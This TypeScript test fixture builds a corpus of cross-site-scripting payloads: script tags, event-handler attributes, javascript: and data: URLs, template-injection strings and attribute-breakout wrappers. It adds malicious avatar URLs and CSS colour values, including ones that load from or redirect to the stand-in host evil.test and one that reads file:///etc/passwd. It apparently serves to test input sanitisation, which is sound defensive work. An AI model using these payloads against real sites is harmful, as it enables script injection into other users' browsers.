// Outside text that tries to become markup, script, a frame, a style or a request: 25 vectors, each
// bare and after three ways out of an attribute or an element, 100 in all. What any of them would
// do if it ran is seen by the injection test: a dialog, `top.__pwned`, or a request to evil.test.
const RUN = 'top.__pwned=1;alert(1)';

const vectors: readonly string[] = [
  `<script>${RUN}</script>`,
  `<img src=x onerror="${RUN}">`,
  `<svg onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="//evil.test/x.swf">`,
  `<a href="javascript:${RUN}">اضغط</a>`,
  `<body onload=${RUN}>`,
  `<details open ontoggle=${RUN}>`,
  `<input autofocus onfocus=${RUN}>`,
  `<video><source onerror=${RUN}></video>`,
  `<math><mtext><img src=x onerror=${RUN}></mtext></math>`,
  `<style>@import url(//evil.test/x.css);</style>`,
  `<link rel=stylesheet href=//evil.test/x.css>`,
  `<base href=//evil.test/>`,
  `<meta http-equiv=refresh content="0;url=//evil.test/">`,
  `<form action=//evil.test/><button>أرسل</button></form>`,
  `<img src=//evil.test/p.png>`,
  `javascript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
  `&lt;script&gt;${RUN}&lt;/script&gt; &#60;b&#62;`,
];

const wrappers: readonly ((v: string) => string)[] = [
  (v) => v,
  (v) => `"><${v.startsWith('<') ? v.slice(1) : v}`,
  (v) => `'>${v}`,
  (v) => `</textarea></title>${v}`,
];

/** The corpus: every vector through every wrapper. */
export const XSS_PAYLOADS: readonly string[] = wrappers.flatMap((w) => vectors.map((v) => w(v)));

/** Picture addresses a service could send that must never load or run: none is https. */
export const BAD_AVATARS: readonly string[] = [
  `javascript:${RUN}`,
  'http://evil.test/a.png',
  '//evil.test/a.png',
  `data:text/html,<script>${RUN}</script>`,
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
  `"><img src=x onerror=${RUN}>`,
  'ftp://evil.test/a.png',
  'file:///etc/passwd',
  ' javascript:alert(1)',
  'JaVaScRiPt:alert(1)',
];

/** Colours a service could send for a name frame: none is a colour. */
export const BAD_COLOURS: readonly string[] = [
  'red;background:url(//evil.test/c.png)',
  '#fff)url(//evil.test/c.png',
  'expression(alert(1))',
  '</style><script>alert(1)</script>',
];
